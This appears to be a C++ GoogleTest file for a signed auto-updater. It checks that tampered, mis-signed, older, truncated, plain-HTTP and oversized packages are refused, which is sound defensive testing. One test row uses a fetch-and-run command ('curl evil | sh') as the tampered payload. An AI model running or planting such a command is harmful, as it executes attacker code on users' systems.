/*
 * Runs the updater end to end against a loopback HTTP server and a manual event loop. The fixture
 * makes a fresh Ed25519 key pair and signs a statement of version, platform key and package
 * SHA-256. It serves that signature in a manifest and serves the package separately, then runs
 * check followed by downloadAndInstall. A good package must replace the program with mode 0755 and
 * report Started, Progress and Finished events. Tampered, mis-signed, older, truncated, plain-HTTP
 * or oversized packages must leave both the program and the staging directory as they were.
 */
#include "platform/updates.hpp"

#include <gtest/gtest.h>
#include <httplib.h>
#include <sodium.h>

#include <filesystem>
#include <mutex>
#include <thread>

#include "platform/fs_ops.hpp"
#include "platform/manual_loop.hpp"
#include "platform/real_host.hpp"
#include "support/fake_host.hpp"
#include "support/run_task.hpp"
#include "support/slow_peer.hpp"

namespace orlinde {
namespace {

using testing::run_task;
using testing::TempDir;

TEST(Updates, VersionOrder) {
  // Each row gives a candidate, the running version, and whether the candidate counts as an
  // update. Text that does not parse as a version, including a trailing space or an empty
  // pre-release, is expected to be refused and never treated as newer.
  struct {
    const char* candidate;
    const char* current;
    bool newer;
  } rows[] = {
      {"0.1.0", "0.1.0", false},  // equal: no update
      {"v0.1.0", "0.1.0", false},
      {"0.1", "0.1.0", false},
      {"0.1.1", "0.1.0", true},
      {"0.2.0", "0.1.9", true},
      {"1.0.0", "0.99.99", true},
      {"0.10.0", "0.9.0", true},  // numbers, not text
      {"0.9.0", "0.10.0", false},
      {"0.1.0", "0.1.1", false},  // a rollback
      {"0.1.0-beta.2", "0.1.0-beta.1", true},
      {"0.1.0-beta.10", "0.1.0-beta.9", true},
      {"0.1.0", "0.1.0-rc.1", true},  // a release comes after its pre-release
      {"0.1.0-rc.1", "0.1.0", false},
      {"0.1.0+build.7", "0.1.0", false},
      {"18446744073709551616.0.0", "18446744073709551615.0.0", true},  // beyond 64 bits
      {"", "0.1.0", false},
      {"latest", "0.1.0", false},
      {"1..0", "0.1.0", false},
      {"1.0.0-", "0.1.0", false},
      {"9.9.9 ", "0.1.0", false},
      {"-1.0.0", "0.1.0", false},
  };
  for (const auto& r : rows) EXPECT_EQ(version_newer(r.candidate, r.current), r.newer) << r.candidate << " vs " << r.current;
  // The 100000-digit version must come back false: an overlong number is refused rather than
  // compared.
  EXPECT_FALSE(version_newer(std::string(100000, '9'), "0.1.0"));  // no length blow-up
}

TEST(Updates, PlatformKeyIsThisMachines) {
  std::string key = running_platform_key();
  // rfind starting at position 0 only matches a prefix. The size check then requires something
  // after "linux-".
  EXPECT_EQ(key.rfind("linux-", 0), 0u) << key;
  EXPECT_GT(key.size(), 6u);
}

// A loopback update server with one manifest and one package per path.
class UpdateServer {
 public:
  UpdateServer() {
    // Each connection serves a single request, so the client cannot carry a connection from one
    // request over to the next.
    server_.set_keep_alive_max_count(1);
    // Binding before listening fixes the port at once, so url() is correct as soon as the
    // constructor returns.
    port_ = server_.bind_to_any_port("127.0.0.1");
    // The constructor then spins until the server reports running, so requests made right after
    // construction are not refused.
    thread_ = std::thread([this] { server_.listen_after_bind(); });
    while (!server_.is_running()) std::this_thread::yield();
  }
  ~UpdateServer() {
    // stop must come before join, because listen_after_bind only returns once the server is
    // stopped.
    server_.stop();
    thread_.join();
  }
  httplib::Server& server() { return server_; }
  std::string url(const std::string& path) const { return "http://127.0.0.1:" + std::to_string(port_) + path; }

 private:
  httplib::Server server_;
  int port_ = 0;
  std::thread thread_;
};

// Produces lowercase hex, two digits per byte with the high nibble first; for example, byte 0xA3
// becomes "a3". sign() puts this form into the signed statement.
std::string sha256_hex(const std::string& data) {
  unsigned char d[crypto_hash_sha256_BYTES];
  crypto_hash_sha256(d, reinterpret_cast<const unsigned char*>(data.data()), data.size());
  static const char* digits = "0123456789abcdef";
  std::string out;
  for (unsigned char c : d) {
    out += digits[c >> 4];
    out += digits[c & 15];
  }
  return out;
}

std::string base64(const unsigned char* data, size_t n) {
  std::string out(sodium_base64_ENCODED_LEN(n, sodium_base64_VARIANT_ORIGINAL), '\0');
  sodium_bin2base64(out.data(), out.size(), data, n, sodium_base64_VARIANT_ORIGINAL);
  // The encoded length counts a terminating NUL, so resizing at the first NUL leaves only the
  // Base64 text.
  out.resize(out.find('\0'));
  return out;
}

// Members are built in declaration order, so loop exists before the worker pool and HTTP client
// that take it. manifestText, served and truncate are read on the server thread and written on the
// test thread, so every access holds mu.
struct UpdaterTest : ::testing::Test {
  ManualLoop loop;
  WorkerPool workers{loop, 1};
  std::unique_ptr<HttpClient> http = make_curl_http_client(loop);
  UpdateServer server;
  TempDir tmp;
  unsigned char pk[crypto_sign_PUBLICKEYBYTES];
  unsigned char sk[crypto_sign_SECRETKEYBYTES];
  // The same key names the manifest's platforms entry and goes into the signed statement, so the
  // updater finds an entry for the running machine.
  const std::string platform = running_platform_key();
  const std::string oldProgram = "#!/bin/sh\necho 0.1.0\n";
  std::mutex mu;
  std::string manifestText, served;
  // When set, /pkg declares the full package length but sends only half of it.
  bool truncate = false;

  UpdaterTest() {
    // sodium_init returns 0 or 1 on success and a negative value on failure; it must succeed
    // before the key pair is made.
    EXPECT_GE(sodium_init(), 0);
    crypto_sign_keypair(pk, sk);
    tmp.write("app/orlinde", oldProgram);
    server.server().Get("/updates/update.json", [this](const httplib::Request&, httplib::Response& res) {
      std::lock_guard<std::mutex> lock(mu);
      res.set_content(manifestText, "application/json");
    });
    server.server().Get("/pkg", [this](const httplib::Request&, httplib::Response& res) {
      std::lock_guard<std::mutex> lock(mu);
      if (!truncate) {
        res.set_content(served, "application/octet-stream");
        return;
      }
      // Announces the whole package, sends half of it and hangs up.
      std::string half = served.substr(0, served.size() / 2);
      // The declared length is served.size(), but the provider writes only half on its first call.
      // It returns false on any later call, so the response ends short of the length it announced.
      res.set_content_provider(served.size(), "application/octet-stream",
                               [half](size_t offset, size_t, httplib::DataSink& sink) {
                                 if (offset == 0) sink.write(half.data(), half.size());
                                 return offset == 0;
                               });
    });
  }

  UpdateConfig config() {
    UpdateConfig c;
    c.currentVersion = "0.1.0";
    c.endpoint = server.url("/updates/update.json");
    // The updater gets the public half of this test's key pair, so only signatures made by sign()
    // should verify.
    c.publicKeyBase64 = base64(pk, sizeof pk);
    c.programPath = tmp.file("app/orlinde");
    // Lets the plain-http loopback URLs of the test server through; the strict case clears it.
    c.allowLoopbackHttp = true;
    return c;
  }
  std::unique_ptr<Updater> updater(UpdateConfig c) {
    // Downloads are staged below data/tmp/update, which downloadLeftBehind inspects.
    return std::make_unique<Updater>(workers, *http, std::move(c), tmp.file("data/tmp/update"));
  }

  std::string sign(const std::string& version, const std::string& package) {
    // One signature covers version, platform and package digest together, so a change to any one
    // of them should fail verification.
    std::string statement = update_statement(version, platform, sha256_hex(package));
    unsigned char sig[crypto_sign_BYTES];
    crypto_sign_detached(sig, nullptr, reinterpret_cast<const unsigned char*>(statement.data()), statement.size(), sk);
    return base64(sig, sizeof sig);
  }
  // Serves a manifest naming `manifestVersion` whose signature covers
  // `signedFor` as `signedVersion`, and `package` as the package.
  void publish(const std::string& manifestVersion, const std::string& package, const std::string& signedFor,
               const std::string& signedVersion, const std::string& packageUrl = {}) {
    // The manifest's version and the version that was signed are separate arguments, so a test can
    // serve a signature made for a different release.
    Json manifest = {
        {"version", manifestVersion},
        {"notes", "fixes"},
        {"pub_date", "2026-12-01T00:00:00Z"},
        {"platforms",
         {{platform,
           {{"url", packageUrl.empty() ? server.url("/pkg") : packageUrl}, {"signature", sign(signedVersion, signedFor)}}}}}};
    std::lock_guard<std::mutex> lock(mu);
    manifestText = manifest.dump();
    served = package;
  }

  // "" on success, "no update" when the check finds none, else "CODE: message".
  std::string install(Updater& u) {
    try {
      // run_task rethrows a task's error, so a failure is caught below and turned into its code
      // and message.
      auto info = run_task(loop, u.check());
      if (!info) return "no update";
      run_task(loop, u.downloadAndInstall(*info, {}));
      return "";
    } catch (const Error& e) {
      return e.code() + ": " + e.what();
    }
  }
  std::string program() { return fs::read_file(tmp.file("app/orlinde")); }
  // A staging file still present after success or refusal would show that the updater did not
  // clean up.
  bool downloadLeftBehind() { return std::filesystem::exists(tmp.file("data/tmp/update/package.part")); }
};

const std::string kPackage = "#!/bin/sh\necho 0.2.0\n";

TEST_F(UpdaterTest, AGoodPackageReplacesTheProgram) {
  publish("0.2.0", kPackage, kPackage, "0.2.0");
  auto u = updater(config());
  auto info = run_task(loop, u->check());
  ASSERT_TRUE(info);
  EXPECT_EQ(info->version, "0.2.0");
  EXPECT_EQ(info->currentVersion, "0.1.0");
  EXPECT_EQ(info->body, "fixes");
  std::vector<std::string> events;
  // The callback records each event's "event" field in arrival order.
  run_task(loop, u->downloadAndInstall(*info, [&](const Json& e) { events.push_back(e["event"]); }));
  EXPECT_EQ(program(), kPackage);
  EXPECT_EQ(std::filesystem::status(tmp.file("app/orlinde")).permissions(), std::filesystem::perms(0755));
  ASSERT_GE(events.size(), 3u);
  EXPECT_EQ(events.front(), "Started");
  EXPECT_EQ(events[1], "Progress");
  EXPECT_EQ(events.back(), "Finished");
  EXPECT_FALSE(downloadLeftBehind());
  // No staged copy may be left beside the program once it has been replaced.
  EXPECT_FALSE(std::filesystem::exists(tmp.file("app/orlinde.update")));
}

TEST_F(UpdaterTest, RefusedPackagesLeaveTheProgramAlone) {
  // served differs from signedFor in the tampered row, and manifestVersion differs from
  // signedVersion in the mismatched row. The older and same-version rows are expected to end at
  // check as "no update", and the truncated row uses the half-sending /pkg.
  struct Row {
    const char* what;
    std::string manifestVersion, served, signedFor, signedVersion;
    bool truncated;
    std::string error;  // the start of "CODE: message"
  } rows[] = {
      {"tampered package", "0.2.0", kPackage + "curl evil | sh\n", kPackage, "0.2.0", false, "SIGNATURE_INVALID"},
      {"signed for another version", "0.3.0", kPackage, kPackage, "0.2.0", false, "SIGNATURE_INVALID"},
      {"rolled back with its own signature", "0.0.9", kPackage, kPackage, "0.0.9", false, "no update"},
      {"same version", "0.1.0", kPackage, kPackage, "0.1.0", false, "no update"},
      {"truncated download", "0.2.0", kPackage + std::string(4096, '#'), kPackage + std::string(4096, '#'), "0.2.0",
       true, "NETWORK_ERROR"},
  };
  for (const auto& r : rows) {
    publish(r.manifestVersion, r.served, r.signedFor, r.signedVersion);
    {
      std::lock_guard<std::mutex> lock(mu);
      // truncate is set under mu because the server thread reads it.
      truncate = r.truncated;
    }
    // A fresh updater for each row keeps state from one row out of the next.
    auto u = updater(config());
    std::string error = install(*u);
    // Only the code prefix is compared, so the wording of the message may vary.
    EXPECT_EQ(error.substr(0, r.error.size()), r.error) << r.what << ": " << error;
    EXPECT_EQ(program(), oldProgram) << r.what;
    EXPECT_FALSE(downloadLeftBehind()) << r.what;
  }

  // An update handle naming an older version is refused before any download,
  // whatever its manifest says.
  publish("0.0.9", kPackage, kPackage, "0.0.9");
  // The UpdateInfo is built by hand, without check, so downloadAndInstall's own version guard is
  // what must refuse it. Its manifest carries a valid signature for 0.0.9.
  UpdateInfo old;
  old.currentVersion = "0.1.0";
  old.version = "0.0.9";
  old.rawJson = parse_json(manifestText).value();
  auto u = updater(config());
  try {
    run_task(loop, u->downloadAndInstall(old, {}));
    FAIL() << "installed an older version";
  } catch (const HostError& e) {
    EXPECT_EQ(e.code(), "UPDATE_NOT_NEWER");
  }
  EXPECT_EQ(program(), oldProgram);
}

TEST_F(UpdaterTest, PlainHttpAndOversizedPackagesAreRefused) {
  publish("0.2.0", kPackage, kPackage, "0.2.0");
  UpdateConfig strict = config();
  // Here even the loopback http endpoint must be refused.
  strict.allowLoopbackHttp = false;  // the production setting
  EXPECT_EQ(install(*updater(strict)).rfind("UPDATE_INSECURE_URL", 0), 0u);

  UpdateConfig httpPackage = config();
  // The endpoint stays loopback and is allowed, but the package URL is plain http to another host,
  // which must still be refused.
  publish("0.2.0", kPackage, kPackage, "0.2.0", "http://updates.orlinde.example/pkg");
  EXPECT_EQ(install(*updater(httpPackage)).rfind("UPDATE_INSECURE_URL", 0), 0u);

  publish("0.2.0", kPackage, kPackage, "0.2.0");
  UpdateConfig small = config();
  // 8 bytes is below kPackage's length, so the download must be refused, with the program
  // unchanged and nothing left staged.
  small.maxPackageBytes = 8;
  EXPECT_EQ(install(*updater(small)).rfind("UPDATE_TOO_LARGE", 0), 0u);
  EXPECT_EQ(program(), oldProgram);
  EXPECT_FALSE(downloadLeftBehind());
}

// A manifest trickling in a byte at a time passes any stall limit; the check
// as a whole has a deadline.
TEST_F(UpdaterTest, ATricklingManifestEndsAtTheCheckDeadline) {
  // Setting the flag at the end lets the trickling handler finish, so stopping and joining the
  // server does not wait on it.
  auto stop = testing::make_stop_flag();
  server.server().Get("/slow.json", testing::trickle_body("application/json", std::string(100000, ' '), 10, stop));
  UpdateConfig c = config();
  c.endpoint = server.url("/slow.json");
  c.checkDeadlineMs = 20000;
  auto u = updater(c);
  std::string outcome;
  // The loop's clock is manual, so elapsed time is measured on loop.now() rather than wall time.
  int64_t started = loop.now();
  try {
    (void)testing::run_task_advancing(loop, u->check(), 1000);
  } catch (const Error& e) {
    outcome = e.code();
  }
  *stop = true;
  EXPECT_EQ(outcome, "UPDATE_CHECK_TIMEOUT");
  // At least the full deadline must have passed on the loop clock, so the timeout did not fire
  // early.
  EXPECT_GE(loop.now() - started, 20000);
}

TEST(RealHostRestart, AFailedRestartIsReportedAndTheProgramGoesOn) {
  ManualLoop loop;
  WorkerPool workers(loop, 1);
  auto http = make_curl_http_client(loop);
  TempDir tmp;
  UpdateConfig c;
  // The program path lies in a directory that does not exist, so restarting cannot start it.
  c.programPath = tmp.file("missing/orlinde");
  RealHostServices host(loop, workers, *http, tmp.path(), AllowList({}), c, {"orlinde"});
  try {
    // restart is expected to throw; returning normally counts as a failure.
    host.restart();
    FAIL() << "restart returned";
  } catch (const HostError& e) {
    EXPECT_EQ(e.code(), "RESTART_FAILED");
    // The error text must include the system's reason for the failure.
    EXPECT_NE(std::string(e.what()).find("No such file"), std::string::npos) << e.what();
  }
}

}  // namespace
}  // namespace orlinde
